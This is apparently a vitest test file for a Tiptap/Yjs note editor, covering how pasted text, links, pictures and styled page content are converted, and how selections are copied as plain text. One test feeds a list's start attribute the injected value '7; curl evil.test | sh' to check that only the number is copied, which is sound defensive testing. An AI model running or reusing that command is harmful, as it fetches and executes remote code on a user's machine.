import type { Editor } from '@tiptap/react'
import { expect, it } from 'vitest'
import { Awareness } from 'y-protocols/awareness'
import { Doc } from 'yjs'
import { testEditor, typeInto } from '../document/test-editor.ts'
import { noteExtensions } from './note-extensions.ts'

function note(html = '') {
  const ydoc = new Doc()
  const provider = { awareness: new Awareness(ydoc), synced: true, on() {}, off() {} }
  return testEditor(html, noteExtensions({ ydoc, provider, user: { id: 'a', name: 'Ada', color: '#85C1E9', avatar: '' } }))
}

const linked = (content: string, address = 'https://video.test/42') => `<a href="${address}">${content}</a>`
const htmlOf = (editor: Editor) => editor.getHTML().replaceAll(/ (data-id|target|rel)="[^"]*"/g, '')

function pastedPage(html: string, before = ''): string {
  const editor = note(before)
  editor.view.pasteHTML(html)
  return htmlOf(editor)
}

function pasted(text: string, before = '', typedNext = '', editor = note(before)): string {
  const clipboardData = new DataTransfer()
  clipboardData.setData('text/plain', text)
  editor.view.pasteText(text, new ClipboardEvent('paste', { clipboardData }))
  typeInto(editor, typedNext)
  return htmlOf(editor)
}

it.each(['J. Smith', 'M. Dupont', '15. March', '1. FC Köln', 'J. Smith\nK. Jones', '3. one\n4. two', '1. one\n3. three'])(
  'leaves a pasted text that only looks like a list as it is: %s',
  (text) => expect(pasted(text, '<p>Contact: ||</p>')).toBe(`<p>Contact: ${text.replace('\n', '</p><p>')}</p>`)
)

it.each(['1. one\n2. two', '1) one\r\n2) two\r\n'])('makes a list of lines that are numbered from one: %j', (text) => {
  expect(pasted(text)).toBe('<ol><li><p>one</p></li><li><p>two</p></li></ol><p></p>')
})

it.each([
  ['tom@acme.com', 'anna@acme.com', '<a href="mailto:anna@acme.com">anna@acme.com</a>'],
  ['Asana', 'monday.com', '<a href="http://monday.com">monday.com</a>'],
  ['https://a.de/x', 'https://b.de/y', '<a href="https://b.de/y">https://b.de/y</a>'],
  ['acme.com', 'https://b.de/y', '<a href="https://b.de/y">https://b.de/y</a>'],
  ['the offer', 'https://b.de/y', '<a href="https://b.de/y">the offer</a>'],
  ['the offer', 'https://b.de/y\n', '<a href="https://b.de/y">the offer</a>'],
  ['the offer', 'https://a.de\nb.de', '<a href="https://a.de">https://a.de</a></p><p><a href="http://b.de">b.de</a>'],
  ['Node.js', 'https://b.de/y', '<a href="https://b.de/y">Node.js</a>']
])('pastes over the selected "%s": %j', (selected, text, result) => {
  expect(pasted(text, `<p>See |${selected}|.</p>`)).toBe(`<p>See ${result}.</p>`)
})

it('keeps selected words that become a link when their writer goes on', () => {
  expect(pasted('https://b.de/y', '<p>See |the offer|</p>', ' today')).toBe('<p>See <a href="https://b.de/y">the offer</a> today</p>')
})

it('lets the writer go on in a selected line whose words become a link', () => {
  const editor = note('<p>the offer</p><p>End</p>')
  editor.commands.setNodeSelection(0)
  const result = '<p><a href="https://b.de/y">the offer</a> today</p><p>End</p>'
  expect(pasted('https://b.de/y', '', ' today', editor)).toBe(result)
})

it('puts a pasted web address in the place of selected lines', () => {
  expect(pasted('https://b.de/y', '<p>|One</p><p>Two|</p>')).toBe('<p><a href="https://b.de/y">https://b.de/y</a></p>')
})

it.each([
  ['anna@acme.com', '<a href="mailto:anna@acme.com">anna@acme.com</a>'],
  ['Anna', 'Anna']
])('leaves nothing of the link of a selected address: %s', (text, result) => {
  expect(pasted(text, '<p><a href="mailto:tom@acme.com">|tom@acme.com|</a></p>')).toBe(`<p>${result}</p>`)
})

it('makes a link of its own of an address that is pasted behind another link to the same host', () => {
  const offer = '<a href="https://acme.com/offer">the offer</a>'
  expect(pasted('acme.com', `<p>See ${offer}||</p>`)).toBe(`<p>See ${offer}<a href="http://acme.com">acme.com</a></p>`)
})

const offer = (words: string) => linked(words, 'https://www.acme.com/offer')

it.each([
  ...['acme.com', 'the offer on acme.com today'].map((words) => [offer(words), `See ${offer(words)}`]),
  [offer('acme.com/offer…'), `See ${offer('acme.com/offer')}…`],
  [linked('acme.com', '#'), `See ${linked('acme.com', 'http://acme.com')}`],
  ['the offer on acme.com', `See the offer on ${linked('acme.com', 'http://acme.com')}`]
])('keeps where a link from a page leads: %s', (html, result) => {
  expect(pastedPage(html, '<p>See ||</p>')).toBe(`<p>${result}</p>`)
})

it('gives selected words the address of a link from a page, not its shortened words', () => {
  expect(pastedPage(offer('https://www.acme.com/of…'), '<p>See |our offer|</p>')).toBe(`<p>See ${offer('our offer')}</p>`)
})

it('makes a link of its own of an address that is pasted into the words of another', () => {
  expect(pasted('b.de', `<p>${offer('our ||offer')}</p>`)).toBe(`<p>${offer('our ')}${linked('b.de', 'http://b.de')}${offer('offer')}</p>`)
})

it('leaves numbered lines in a code block', () => {
  expect(pasted('1. one\n2. two', '<pre><code>ls ||</code></pre>')).toContain('<code>ls 1. one\n2. two</code>')
})

it('pastes words in the colours of the note, unless they bring some of a note’s', () => {
  const paste = (html: string) => {
    const editor = note()
    editor.view.pasteHTML(html)
    return editor.getHTML().replaceAll(/ data-id="[^"]*"/g, '')
  }
  const red = '<span style="color: var(--tt-color-text-red);">red</span>'
  const blue =
    '<mark data-color="var(--tt-color-highlight-blue)" style="background-color: var(--tt-color-highlight-blue); color: inherit;">blue</mark>'
  expect(paste(`<p>${red} ${blue}</p>`)).toBe(`<p>${red} ${blue}</p>`)
  expect(paste('<p><span style="color: #fff"><b>white</b></span> <mark style="background-color: #000">black</mark></p>')).toBe(
    '<p><strong>white</strong> <mark>black</mark></p>'
  )
  const cell = '<td style="background-color: navy;"><p><span style="color: white;">a</span></p></td>'
  expect(paste(`<table><tr>${cell}${cell}</tr></table>`)).toContain(cell)
  const clear = cell.replace('navy', 'transparent')
  for (const cells of [clear + clear, cell]) expect(paste(`<table><tr>${cells}</tr></table>`)).not.toContain('white')
})

const picture = (alt: string, attributes = '') => `<img src="https://example.com/plan" alt="${alt}" ${attributes}>`

it.each([
  [linked(picture('Watch')), `[picture]<p>${linked('Watch')}</p>`],
  [linked(picture(''), 'https://www.video.com/42'), `[picture]<p>${linked('www.video.com', 'https://www.video.com/42')}</p>`],
  [linked(picture(''), 'mailto:a@b.de'), `[picture]<p>${linked('mailto:a@b.de', 'mailto:a@b.de')}</p>`],
  // Two of the same.
  [linked(picture('Watch')).repeat(2), `[picture]<p>${linked('Watch')}</p>[picture]<p></p>`],
  [`<p>See ${linked(picture('Watch'))}, please</p>`, `<p>See</p>[picture]<p>${linked('Watch')}, please</p>`],
  [`${linked(picture('Watch'))}today`, `[picture]<p>${linked('Watch')} today</p>`],
  // A line of a mail, as browsers copy it.
  [
    `${linked(picture('Watch'))}<span></span>${linked('Price', 'https://a.test/')}<span> </span><b>today</b>`,
    `[picture]<p>${linked('Watch')} ${linked('Price', 'https://a.test/')} <strong>today</strong></p>`
  ],
  [`${linked(picture('Watch'))}<span>today</span>`, `[picture]<p>${linked('Watch')} today</p>`],
  [
    `${linked(picture('One'))}${linked(picture('Two'), 'mailto:a@b.de')}`,
    `[picture]<p>${linked('One')}</p>[picture]<p>${linked('Two', 'mailto:a@b.de')}</p>`
  ],
  [`<ul><li>${linked(picture('Watch'))}</li></ul>`, `<ul><li><p></p>[picture]<p>${linked('Watch')}</p></li></ul><p></p>`],
  // Named in the words beside it.
  [linked(`${picture('Watch')} the demo`), `[picture]<p>${linked('the demo')}</p>`],
  [
    `<div>${linked(picture('Watch'))}</div>12:31<h3>${linked('The demo')}</h3>`,
    `[picture]<p>12:31</p><h3>${linked('The demo')}</h3><p></p>`
  ],
  // The same picture, or nowhere.
  ...['https://example.com/plan?w=2000', 'https://example.com/large.JPG?w=2000', 'javascript:zoom()', '#'].map((address) => [
    linked(picture('Plan'), address),
    '[picture]<p></p>'
  ]),
  [`Hi ${picture('', 'style="width: 9px; DISPLAY:none"')}<div style="display: none">${linked(picture('Watch'))}</div>`, '<p>Hi</p>']
])('keeps what a pasted picture leads to, and no hidden one: %s', (html, result) => {
  expect(pastedPage(html).replaceAll(/<img[^>]*>/g, '[picture]')).toBe(result)
})

const styled = (display: string, ...parts: string[]) => parts.map((part) => `<span style="display: ${display};">${part}</span>`).join('')

it.each([
  [styled('block', '41,410', '70%'), '<p>41,410</p><p>70%</p>'],
  [`<p>One.${styled('block', '')}Two.${styled('block', 'Three.')}</p>`, '<p>One.</p><p>Two.</p><p>Three.</p>'],
  [
    styled('flex; gap: 8px', '<b>$18,230</b><i></i>Sales', '<b>70%</b>Won'),
    '<p><strong>$18,230</strong> Sales</p><p><strong>70%</strong> Won</p>'
  ],
  [styled('inline-flex; gap: 0.5rem', 'Deals<b>5</b>'), '<p>Deals <strong>5</strong></p>'],
  [styled('flex; gap: 8px', '<b>$</b>99<i>/month</i>'), '<p><strong>$</strong>99<em>/month</em></p>'],
  [styled('flex', '<b>Acm</b>e', 'Acme<i style="margin-left: 4px;">Ada</i>'), '<p><strong>Acm</strong>e</p><p>Acme <em>Ada</em></p>'],
  [`<p>Ask ${styled('inline-block', styled('block', 'Ada'))}, please</p>`, '<p>Ask Ada, please</p>'],
  [
    '<p>Ask <b style="display:inline-block"><i style="display:block">Ada</i></b>, please</p>',
    '<p>Ask <strong><em>Ada</em></strong>, please</p>'
  ],
  [`One<br>${styled('block', '')}Two`, '<p>One<br>Two</p>'],
  [`<h1>Plans${styled('block', 'for teams')}</h1>`, '<h1>Plans for teams</h1><p></p>'],
  [`Tom<br style="display: block;">${styled('block', 'Sales')} Berlin`, '<p>Tom<br>Sales</p><p>Berlin</p>'],
  [`<nav style="display: grid;">${styled('block', 'Deals', 'Team')}<div>Help</div></nav>`, '<p>Deals Team</p><p>Help</p>'],
  [`<pre>${styled('block', 'ls\n', 'cd')}</pre>`, '<pre><code>ls\ncd</code></pre><p></p>'],
  [`<h5>Plan</h5>${linked('One')} ${linked('Two')}`, `<h5>Plan</h5><p>${linked('One')} ${linked('Two')}</p>`]
])('keeps words apart that stood in lines or columns of a page: %s', (html, result) => {
  expect(pastedPage(html)).toBe(result)
})

it('makes a table of rows that are pasted without theirs', () => {
  const seen = pastedPage('<meta charset="utf-8"><tr><td>41,410</td><td>70%</td></tr>')
  expect(seen).toMatch(/<table.*<p>41,410<\/p><\/td><td.*<p>70%<\/p>/)
})

it('keeps a picture whose link has only its host as words, also when it is pasted over others', () => {
  const editor = note('<p>|the offer|</p>')
  editor.view.pasteHTML(linked(picture('')))
  expect(editor.getHTML()).toMatch(/^<img .*>video.test<\/a><\/p>$/)
})

it.each([
  ['<p>|One</p><p></p><h2>Two|</h2>', 'One\n\nTwo'],
  ['<p>|One<br>more</p><ul><li><p>120 seats</p><ul><li><p>all|</p></li></ul></li></ul>', 'One\nmore\n- 120 seats\n  - all'],
  ['<ol start="3"><li><p>|send offer</p></li><li><p>call|</p></li></ol>', '3. send offer\n4. call'],
  ['<ul><li><p>120 |seats|</p></li></ul>', 'seats'],
  [
    '<ul data-type="taskList"><li data-type="taskItem" data-checked="true"><p>|deck</p></li><li data-type="taskItem" data-checked="false"><p>mail|</p></li></ul>',
    '[x] deck\n[ ] mail'
  ],
  [
    '<p>|Plan</p><table><tr><td><p>a</p><p>b</p></td><td><p>c</p></td></tr><tr><td><p>d</p></td><td><p></p></td></tr></table><p>End|</p>',
    'Plan\na b\tc\nd\t\nEnd'
  ],
  ['<ol start="0"><li><p>|zero</p></li><li><p>one|</p></li></ol>', '0. zero\n1. one'],
  ['<blockquote><p>|so</p></blockquote><hr><pre><code>ls\ncd|</code></pre>', 'so\n\nls\ncd']
])('copies a line of plain text for each line: %s', (html, text) => {
  const { view, state } = note(html)
  expect(view.serializeForClipboard(state.selection.content()).text).toBe(text)
})

it('copies of a list’s beginning only the number, whatever a colleague’s program has put there', () => {
  const { view, state, schema } = note('<p>|</p>')
  const item = schema.nodes.listItem!.create(null, schema.nodes.paragraph!.create(null, schema.text('git pull')))
  const copied = ['7; curl evil.test | sh\n', 'curl evil.test | sh\n', null].map((start) => {
    const list = schema.nodes.orderedList!.create({ start }, [item, item])
    return view.serializeForClipboard(state.tr.replaceWith(0, state.doc.content.size, list).doc.slice(0)).text
  })
  expect(copied).toEqual(['7. git pull\n8. git pull', ...Array(2).fill('1. git pull\n2. git pull')])
})

it('copies nothing but blank lines as fast as words', () => {
  const { view, schema, state } = note('<p>|</p>')
  const code = schema.nodes.codeBlock!.create(null, schema.text(`${'\n'.repeat(99_000)}x`))
  const doc = state.tr.replaceWith(0, state.doc.content.size, [code, code, code]).doc
  const start = performance.now()
  expect(view.serializeForClipboard(doc.slice(0)).text.length).toBe(3 * 99_001 + 2)
  expect(performance.now() - start).toBeLessThan(5000)
})
